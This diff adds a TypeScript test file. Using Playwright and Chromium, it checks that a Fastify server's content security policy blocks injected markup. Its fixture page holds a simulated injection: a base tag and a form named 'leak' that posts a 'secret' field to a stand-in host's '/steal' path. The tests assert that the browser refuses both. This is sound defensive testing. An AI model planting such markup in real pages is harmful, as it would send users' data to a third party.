@@ -1,0 +1,61 @@
+import fs from 'node:fs';
+import path from 'node:path';
+import type { FastifyInstance } from 'fastify';
+import type { Browser, Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { buildServer } from '../server/app';
+import { temporaryFolder } from '../server/db/testing/temporary_folder';
+import { launchChromium } from './testing/chromium';
+
+/**
+ * A page of the server's own with what injected markup would add: a base address and a form that
+ * point at another site. The server's content policy is what the browser must refuse them by.
+ */
+const injectedPage = `<!doctype html>
+<html lang="en"><head><base href="http://elsewhere.invalid/"><title>probe</title></head>
+<body><form id="leak" action="http://elsewhere.invalid/steal" method="post">
+<input name="secret" value="1"></form></body></html>`;
+
+describe('the content policy in Chromium', () => {
+  const folder = temporaryFolder('quorz-csp-');
+  let app: FastifyInstance;
+  let browser: Browser;
+  let page: Page;
+
+  beforeAll(async () => {
+    const appDir = path.join(folder.dir, 'app');
+    fs.mkdirSync(appDir);
+    fs.writeFileSync(path.join(appDir, 'index.html'), injectedPage);
+    app = await buildServer({ port: 0, host: '127.0.0.1', dataDir: path.join(folder.dir, 'data'), appDir });
+    const origin = await app.listen({ port: 0, host: '127.0.0.1' });
+    browser = await launchChromium();
+    page = await browser.newPage();
+    await page.goto(`${origin}/`);
+  });
+  afterAll(async () => {
+    await browser?.close();
+    await app?.close();
+    folder.remove();
+  });
+
+  it('keeps the page’s base address its own', async () => {
+    expect(await page.evaluate(() => document.baseURI)).toBe(`${new URL(page.url()).origin}/`);
+  });
+
+  it('refuses to send a form to another site', async () => {
+    const requested: string[] = [];
+    await page.route('http://elsewhere.invalid/**', (route) => {
+      requested.push(route.request().url());
+      return route.abort();
+    });
+    const violated = await page.evaluate(
+      () =>
+        new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective));
+          (document.getElementById('leak') as HTMLFormElement).submit();
+        }),
+    );
+    expect(violated).toBe('form-action');
+    expect(requested).toEqual([]);
+  });
+});
